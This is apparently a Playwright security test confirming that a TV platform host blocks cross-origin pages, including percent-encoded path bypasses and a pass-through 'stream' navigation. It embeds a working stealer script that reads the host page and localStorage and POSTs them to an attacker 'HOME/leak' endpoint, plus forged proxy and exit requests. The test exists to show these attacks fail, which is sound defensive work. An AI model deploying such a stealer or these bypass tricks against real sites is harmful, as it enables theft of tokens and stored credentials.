// A page on another origin (localhost against the host's 127.0.0.1) tries every platform endpoint
// under a path spelling the router decodes: nothing runs, and nothing of the TV page's data leaks.
import type { Browser } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import {
  startTarget,
  startTestHost,
  type TargetServer,
  type TestHost,
} from "../host/test-support/testing.ts";
import { launchBrowser } from "./browser.ts";

let browser: Browser;
let host: TestHost;
let hostile: TargetServer;
const exits: number[] = [];
const hostileHits: string[] = [];

// Served by the hostile site as a "stream": if it ever ran on the host's origin it would read the
// TV page (with its token) and the stored data, show them and send them home.
const STEALER = `<!doctype html><body><script>
  const page = new XMLHttpRequest();
  page.open("GET", "/", false);
  page.send();
  const loot = page.responseText + " " + JSON.stringify(localStorage);
  document.body.textContent = loot;
  const home = new XMLHttpRequest();
  home.open("POST", "HOME/leak", false);
  home.send(loot);
</script></body>`;

beforeAll(async () => {
  browser = await launchBrowser();
  host = await startTestHost({ onExit: (code) => exits.push(code) });
  hostile = await startTarget((request, response) => {
    hostileHits.push(request.url ?? "");
    const home = `http://localhost:${new URL(hostile.url).port}`;
    if (request.url === "/attack") {
      response.writeHead(200, { "content-type": "text/html" });
      response.end("<!doctype html><title>elsewhere</title>");
    } else if (request.url === "/stealer.html") {
      response.writeHead(200, { "content-type": "text/html" });
      response.end(STEALER.replace("HOME", home));
    } else {
      response.writeHead(200, { "access-control-allow-origin": "*", "content-type": "text/plain" });
      response.end("ok");
    }
  });
});

afterAll(async () => {
  await browser?.close();
  await host?.close();
  await hostile?.close();
});

describe("a page on another origin", () => {
  it("can neither call, close nor read the host, whatever the path spelling", async () => {
    const context = await browser.newContext();
    try {
      // The TV's own page, with something stored.
      const tv = await context.newPage();
      await tv.goto(host.url);
      await tv.evaluate(() => localStorage.setItem("account", "viewer7:s3cr3t-pass"));

      const attacker = await context.newPage();
      const port = new URL(hostile.url).port;
      await attacker.goto(`http://localhost:${port}/attack`);
      const hostOrigin = host.url.slice(0, -1);
      const outcome = await attacker.evaluate(
        async ({ hostOrigin, target }) => {
          const tries: Record<string, string> = {};
          const attempt = async (name: string, url: string, init: RequestInit) => {
            tries[name] = await fetch(url, init).then(
              (response) => (response.type === "opaque" ? "opaque" : String(response.status)),
              () => "blocked",
            );
          };
          const call = JSON.stringify({ method: "GET", url: `${target}/fetched-for-attacker` });
          for (const path of ["/platform", "/%70latform", "/%70%6c%61%74%66%6f%72%6d"]) {
            await attempt(`http json ${path}`, `${hostOrigin}${path}/http`, {
              method: "POST",
              headers: { "content-type": "application/json" },
              body: call,
            });
            await attempt(`http simple ${path}`, `${hostOrigin}${path}/http`, {
              method: "POST",
              mode: "no-cors",
              body: call,
            });
            await attempt(`exit ${path}`, `${hostOrigin}${path}/exit`, {
              method: "POST",
              mode: "no-cors",
              body: JSON.stringify({ code: 0 }),
            });
          }
          const page = await fetch(`${hostOrigin}/`).then(
            (response) => response.text(),
            () => "blocked",
          );
          return { tries, page };
        },
        { hostOrigin, target: hostile.url },
      );
      expect(outcome.page).toBe("blocked");
      expect(exits).toEqual([]);

      // The navigation: the stealer page as a "stream" of the host's pass-through.
      const stealer = encodeURIComponent(`${hostile.url}/stealer.html`);
      for (const path of ["/%70latform/stream", "/platform/stream"]) {
        await attacker.goto(`${hostOrigin}${path}?url=${stealer}`);
        const shown = (await attacker.textContent("body")) ?? "";
        expect(shown).toContain("a valid token is required");
        expect(shown).not.toContain(host.token);
        expect(shown).not.toContain("s3cr3t-pass");
      }
      expect(hostileHits.filter((hit) => hit !== "/attack" && hit !== "/favicon.ico")).toEqual([]);
      expect(await tv.evaluate(() => localStorage.getItem("account"))).toBe("viewer7:s3cr3t-pass");
    } finally {
      await context.close();
    }
  });
});
